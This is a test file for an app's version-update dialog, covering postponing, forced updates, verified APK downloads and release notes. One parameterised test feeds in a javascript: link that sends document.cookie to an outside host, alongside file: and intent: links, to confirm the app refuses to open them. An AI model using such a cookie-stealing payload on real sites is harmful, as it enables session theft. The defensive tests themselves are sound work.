import { createHash } from 'node:crypto';
import { act, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { StorageKeys } from '../constants/storage_keys';
import { sl } from '../di/service_locator';
import { AppLifecycle, FakeAppLifecycle } from '../platform/app_lifecycle/app_lifecycle';
import { FakeApkInstallerPort } from '../platform/apk_installer/apk_installer_port';
import { installFakePlatform } from '../platform/fake_platform';
import {
  KeyValuePreferenceStore,
  memoryPreferenceStore,
  MemoryPreferenceBackend,
  PreferenceStore,
} from '../platform/preferences/preference_store';
import { FakeRemoteConfig } from '../platform/remote_config/remote_config';
import { FakeUrlLauncher } from '../platform/url_launcher/url_launcher';
import { LocaleNotifier } from '../services/locale_notifier';
import { VersionUpdateService } from '../services/version_update_service';
import { VersionUpdateInfo } from '../services/version_update_check';
import { LanguageContext } from '../../l10n/texts';
import { AppDialogHost, showAppDialog } from '../../components/app_dialog';
import { VersionUpdateWrapper } from './version_update_wrapper';

const apkUrl = 'https://downloads.example.test/quintora.apk';
const apk = new Uint8Array(1000).map((_, i) => i % 251);
const apkSha = createHash('sha256').update(apk).digest('hex');
const mismatchText =
  'The downloaded update failed its safety check and was deleted. Please try again or contact support.';

beforeEach(() => {
  vi.spyOn(console, 'info').mockImplementation(() => undefined);
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
});
afterEach(() => vi.restoreAllMocks());

/** One device: its stored preferences, remote configuration and installed version survive restarts. */
function device(remote: Record<string, string>, installed: string, lifecycle = new FakeAppLifecycle()) {
  const backend = new MemoryPreferenceBackend();
  const config = new FakeRemoteConfig();
  config.remote = remote;
  lifecycle.info = { ...lifecycle.info, version: installed };
  const port = new FakeApkInstallerPort();
  port.served.set(apkUrl, apk);
  const launcher = new FakeUrlLauncher();
  let preferences: KeyValuePreferenceStore | null = null;
  let unmount: (() => void) | null = null;

  /** Starts the app (again) and waits until its first check has finished. */
  async function start(language = 'en') {
    unmount?.();
    preferences = await KeyValuePreferenceStore.open(backend);
    const service = new VersionUpdateService(config, lifecycle, 'https://downloads.example.test/');
    await service.initialize();
    const check = vi.spyOn(service, 'checkVersion');
    const view = render(
      <LanguageContext.Provider value={language}>
        <VersionUpdateWrapper
          service={service}
          preferences={preferences}
          lifecycle={lifecycle}
          installerPort={port}
          urlLauncher={launcher}
        >
          <p>Home page</p>
        </VersionUpdateWrapper>
      </LanguageContext.Provider>,
    );
    unmount = view.unmount;
    await waitFor(() => expect(check).toHaveBeenCalled());
    // The card's code is fetched when there is something to show; the check finishes after it.
    await act(() => import('./version_update_overlay'));
    await settle();
    return view;
  }

  return { backend, config, lifecycle, port, launcher, start, prefs: () => preferences };
}

async function settle() {
  for (let i = 0; i < 3; i++) await act(() => new Promise((resolve) => setTimeout(resolve, 0)));
}

function dialogShown() {
  return screen.queryByRole('dialog');
}

describe('VersionUpdateWrapper postponing', () => {
  it('keeps a postponed optional version hidden after a restart and offers the next one', async () => {
    const d = device({ latest_version: '1.3.0' }, '1.2.0');
    await d.start();
    expect(screen.getByText('New version available')).toBeInTheDocument();
    expect(screen.getByText('Version 1.3.0 is ready to install.')).toBeInTheDocument();
    expect(screen.getByText('Your version: 1.2.0 · New: 1.3.0')).toBeInTheDocument();
    fireEvent.click(screen.getByRole('button', { name: 'Maybe Later' }));
    await waitFor(() => expect(dialogShown()).toBeNull());
    expect(d.prefs()?.getString(StorageKeys.dismissedVersionUpdate)).toBe('1.3.0');

    await d.start();
    expect(dialogShown()).toBeNull();
    expect(screen.getByText('Home page')).toBeInTheDocument();

    d.config.remote = { latest_version: '1.4.0' };
    await d.start();
    expect(screen.getByText('Version 1.4.0 is ready to install.')).toBeInTheDocument();
  });

  it('postpones with a tap beside the card', async () => {
    const d = device({ latest_version: '1.3.0' }, '1.2.0');
    await d.start();
    fireEvent.click(screen.getByTestId('version-update-backdrop'));
    await waitFor(() => expect(dialogShown()).toBeNull());
    expect(d.prefs()?.getString(StorageKeys.dismissedVersionUpdate)).toBe('1.3.0');
  });

  it('blocks the app on a forced update: no postponing, the backdrop and back do nothing', async () => {
    const d = device({ min_required_version: '1.1.0', latest_version: '1.0.5' }, '1.0.9');
    await d.start();
    await d.prefs()?.setString(StorageKeys.dismissedVersionUpdate, '1.0.5');
    await d.start();

    expect(screen.getByText('Update required')).toBeInTheDocument();
    expect(
      screen.getByText(
        'This version of the app is no longer supported. Update to version 1.0.5 to keep using the app.',
      ),
    ).toBeInTheDocument();
    expect(screen.queryByRole('button', { name: 'Maybe Later' })).toBeNull();
    fireEvent.click(screen.getByTestId('version-update-backdrop'));
    let taken = false;
    act(() => {
      taken = d.lifecycle.fireBack();
    });
    await settle();
    expect(screen.getByText('Update required')).toBeInTheDocument();
    // The card holds the system back action for itself.
    expect(taken).toBe(true);
  });

  it('keeps the back action from an open dialog and the page under a forced card', async () => {
    const { lifecycle } = installFakePlatform();
    const d = device({ min_required_version: '1.1.0', latest_version: '1.0.5' }, '1.0.9', lifecycle);
    // A page that asks before it is left, as the code page does.
    const pageBack = vi.fn(() => true);
    lifecycle.onBackButton(pageBack);
    render(<AppDialogHost />);
    // A dialog's promise completes the moment it is closed, before any closing animation.
    const closed: string[] = [];
    const open = (name: string) => act(() => void showAppDialog(<p>{name}</p>).then(() => closed.push(name)));
    open('Opened before the card');
    expect(await screen.findByText('Opened before the card')).toBeInTheDocument();
    await d.start();
    expect(screen.getByText('Update required')).toBeInTheDocument();
    open('Opened under the card');
    expect(await screen.findByText('Opened under the card')).toBeInTheDocument();

    act(() => void lifecycle.fireBack());
    await settle();
    expect(closed).toEqual([]);
    expect(pageBack).not.toHaveBeenCalled();
  });

  it('drops the card when a check at the return to the foreground finds the app current', async () => {
    const d = device({ latest_version: '1.3.0' }, '1.2.0');
    await d.start();
    expect(dialogShown()).not.toBeNull();
    d.config.remote = { latest_version: '1.2.0' };
    act(() => d.lifecycle.fireResume());
    await waitFor(() => expect(dialogShown()).toBeNull());
  });
});

describe('VersionUpdateWrapper texts', () => {
  it('reads the buttons in Afaan Oromo and the title in English', async () => {
    const d = device({ latest_version: '1.3.0' }, '1.2.0');
    await d.start('om');
    expect(screen.getByRole('button', { name: 'Amma haaromsi' })).toBeInTheDocument();
    expect(screen.getByRole('button', { name: 'Tarii booda' })).toBeInTheDocument();
    expect(screen.getByText('New version available')).toBeInTheDocument();
  });
});

describe('VersionUpdateWrapper update run', () => {
  it('shows the progress of a download and hides the buttons until it ends', async () => {
    const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
    d.port.chunkSize = 456;
    let release: () => void = () => undefined;
    d.port.afterChunk = (received) =>
      received === 456 ? new Promise<void>((resolve) => (release = resolve)) : undefined;
    await d.start();

    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    expect(await screen.findByText('46%')).toBeInTheDocument();
    expect(screen.getByText('Downloading update…')).toBeInTheDocument();
    expect(screen.getByText('Keep the app open until the download finishes.')).toBeInTheDocument();
    expect(screen.queryByRole('button')).toBeNull();
    fireEvent.click(screen.getByTestId('version-update-backdrop'));

    release();
    await waitFor(() => expect(d.port.installerCalls).toHaveLength(1));
    await waitFor(() => expect(screen.getByRole('button', { name: 'Update Now' })).toBeInTheDocument());
    expect(d.prefs()?.getString(StorageKeys.dismissedVersionUpdate)).toBeNull();
    expect(screen.queryByRole('alert')).toBeNull();
  });

  it('stays at 0% while the download length is unknown', async () => {
    const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
    d.port.announceTotal = false;
    let release: () => void = () => undefined;
    d.port.afterChunk = () => new Promise<void>((resolve) => (release = resolve));
    await d.start();
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    expect(await screen.findByText('0%')).toBeInTheDocument();
    release();
    await waitFor(() => expect(d.port.installerCalls).toHaveLength(1));
  });

  it.each([
    [
      'an insecure package address',
      { update_url: 'http://downloads.example.test/x.APK', update_apk_sha256: apkSha },
      'This update link is not secure, so it was not opened. Please contact support.',
    ],
    ['a package failing its digest', { update_url: apkUrl, update_apk_sha256: 'f'.repeat(64) }, mismatchText],
    [
      'a missing package',
      { update_url: 'https://downloads.example.test/gone.apk', update_apk_sha256: apkSha },
      'The update could not be downloaded. Check your connection and try again.',
    ],
  ])('explains %s under the buttons', async (_name, remote, text) => {
    const d = device({ latest_version: '1.3.0', ...remote }, '1.2.0');
    await d.start();
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    expect(await screen.findByRole('alert')).toHaveTextContent(text);
    expect(d.port.installerCalls).toEqual([]);
    expect(d.launcher.launched).toEqual([]);
    expect(screen.getByRole('button', { name: 'Maybe Later' })).toBeInTheDocument();
  });

  it.each([
    ['the update directory', 'directoryError'],
    ['the installer call', 'installerError'],
  ] as const)('shows the download error, not the browser, when %s fails', async (_name, fault) => {
    const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
    d.port[fault] = new Error('plugin not implemented');
    await d.start();
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    expect(await screen.findByRole('alert')).toHaveTextContent(
      'The update could not be downloaded. Check your connection and try again.',
    );
    expect(d.launcher.launched).toEqual([]);
  });

  it('clears the safety-check error when the user tries again', async () => {
    const d = device({ latest_version: '1.3.0', update_url: apkUrl, update_apk_sha256: apkSha }, '1.2.0');
    d.port.served.set(apkUrl, apk.slice(1));
    await d.start();
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    expect(await screen.findByRole('alert')).toHaveTextContent(mismatchText);
    expect(d.port.files.size).toBe(0);

    d.port.served.set(apkUrl, apk);
    let release: () => void = () => undefined;
    d.port.afterChunk = () => new Promise<void>((resolve) => (release = resolve));
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    await waitFor(() => expect(screen.queryByRole('alert')).toBeNull());
    release();
    await waitFor(() => expect(d.port.installerCalls).toHaveLength(1));
    expect(screen.queryByRole('alert')).toBeNull();
  });

  it('opens an address that is not a package in the browser and keeps the card', async () => {
    const d = device({ latest_version: '1.3.0', update_url: 'https://downloads.example.test/' }, '1.2.0');
    await d.start();
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    await waitFor(() => expect(d.launcher.launched).toEqual(['https://downloads.example.test/']));
    expect(screen.queryByRole('progressbar')).toBeNull();
    expect(d.port.downloads).toEqual([]);
    expect(screen.getByText('New version available')).toBeInTheDocument();
  });

  it.each([
    ['javascript:fetch("https://x.test/?c="+document.cookie)//secret-2', 'javascript:'],
    ['file:///data/user/0/com.example.yarv/secret-2', 'file:'],
    ['intent://secret-2#Intent;scheme=market;end', 'intent:'],
  ])('never opens the update link %j, and logs only its scheme', async (link, scheme) => {
    const d = device({ latest_version: '1.3.0', update_url: link }, '1.2.0');
    await d.start();
    const open = vi.spyOn(window, 'open');
    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
    const warn = vi.mocked(console.warn);
    await waitFor(() => expect(warn.mock.calls.join('\n')).toContain(`"${scheme}"`));
    expect(d.launcher.launched).toEqual([]);
    expect(open).not.toHaveBeenCalled();
    expect(warn.mock.calls.join('\n')).not.toContain('secret-2');
    expect(screen.getByText('New version available')).toBeInTheDocument();
  });
});

describe("VersionUpdateWrapper what's new", () => {
  it('shows the stored notes once, at the first start of the offered version', async () => {
    const notes = JSON.stringify(['Faster map', { title: 'Queue', detail: 'See your place in line' }]);
    const d = device({ latest_version: '1.3.0', update_features: notes }, '1.2.0');
    await d.start();
    expect(screen.getByText("What's new in 1.3.0")).toBeInTheDocument();
    expect(JSON.parse(d.prefs()?.getString(StorageKeys.whatsNewPending) ?? 'null')).toEqual({
      version: '1.3.0',
      notes: [{ title: 'Faster map' }, { title: 'Queue', detail: 'See your place in line' }],
    });

    fireEvent.click(screen.getByRole('button', { name: 'Maybe Later' }));
    await waitFor(() => expect(dialogShown()).toBeNull());

    // Still on 1.2.0: nothing is shown and the notes wait.
    await d.start();
    expect(dialogShown()).toBeNull();
    expect(d.prefs()?.getString(StorageKeys.whatsNewPending)).not.toBeNull();

    d.lifecycle.info = { ...d.lifecycle.info, version: '1.3.0' };
    await d.start();
    expect(screen.getByText('Updated to 1.3.0')).toBeInTheDocument();
    expect(screen.getByText('Here is what changed in this version:')).toBeInTheDocument();
    expect(screen.getByText('See your place in line')).toBeInTheDocument();
    expect(d.prefs()?.getString(StorageKeys.whatsNewPending)).toBeNull();
    fireEvent.click(screen.getByRole('button', { name: 'Got it' }));
    await waitFor(() => expect(dialogShown()).toBeNull());

    await d.start();
    expect(dialogShown()).toBeNull();
  });

  it.each([
    ['a JSON array', '["x"]'],
    ['a JSON text', '"1.3.0"'],
  ])('removes stored notes that are %s without showing a card', async (_name, stored) => {
    const d = device({}, '1.3.0');
    await d.backend.set(StorageKeys.whatsNewPending, JSON.stringify({ t: 's', v: stored }));
    await d.start();
    expect(dialogShown()).toBeNull();
    expect(d.prefs()?.containsKey(StorageKeys.whatsNewPending)).toBe(false);
  });
});

describe('VersionUpdateWrapper wiring', () => {
  afterEach(() => sl.reset());

  it('takes its service, store, lifecycle and language from the service locator', async () => {
    const config = new FakeRemoteConfig();
    config.remote = {
      latest_version: '1.3.0',
      update_features: '["Faster map"]',
      update_features_am: '["ፈጣን ካርታ"]',
    };
    const lifecycle = new FakeAppLifecycle();
    const preferences = await memoryPreferenceStore({ preferred_language: 'am' });
    const service = new VersionUpdateService(config, lifecycle);
    await service.initialize();
    sl.registerSingleton(PreferenceStore, preferences);
    sl.registerSingleton(AppLifecycle, lifecycle);
    sl.registerSingleton(VersionUpdateService, service);
    sl.registerSingleton(LocaleNotifier, new LocaleNotifier(preferences));

    render(
      <VersionUpdateWrapper installerPort={new FakeApkInstallerPort()} urlLauncher={new FakeUrlLauncher()}>
        <p>Home page</p>
      </VersionUpdateWrapper>,
    );
    expect(await screen.findByText('ፈጣን ካርታ')).toBeInTheDocument();
    fireEvent.click(screen.getByRole('button', { name: 'Maybe Later' }));
    await waitFor(() => expect(preferences.getString(StorageKeys.dismissedVersionUpdate)).toBe('1.3.0'));
  });

  it('drops a check asked for while one is running', async () => {
    const lifecycle = new FakeAppLifecycle();
    const service = new VersionUpdateService(new FakeRemoteConfig(), lifecycle);
    let answer: (info: VersionUpdateInfo) => void = () => undefined;
    const check = vi
      .spyOn(service, 'checkVersion')
      .mockImplementation(() => new Promise<VersionUpdateInfo>((resolve) => (answer = resolve)));
    render(
      <VersionUpdateWrapper
        service={service}
        preferences={await memoryPreferenceStore()}
        lifecycle={lifecycle}
      >
        <p>Home page</p>
      </VersionUpdateWrapper>,
    );
    await waitFor(() => expect(check).toHaveBeenCalledTimes(1));
    act(() => lifecycle.fireResume());
    expect(check).toHaveBeenCalledTimes(1);
    await act(async () => answer(VersionUpdateInfo.noUpdate()));
    act(() => lifecycle.fireResume());
    expect(check).toHaveBeenCalledTimes(2);
  });
});
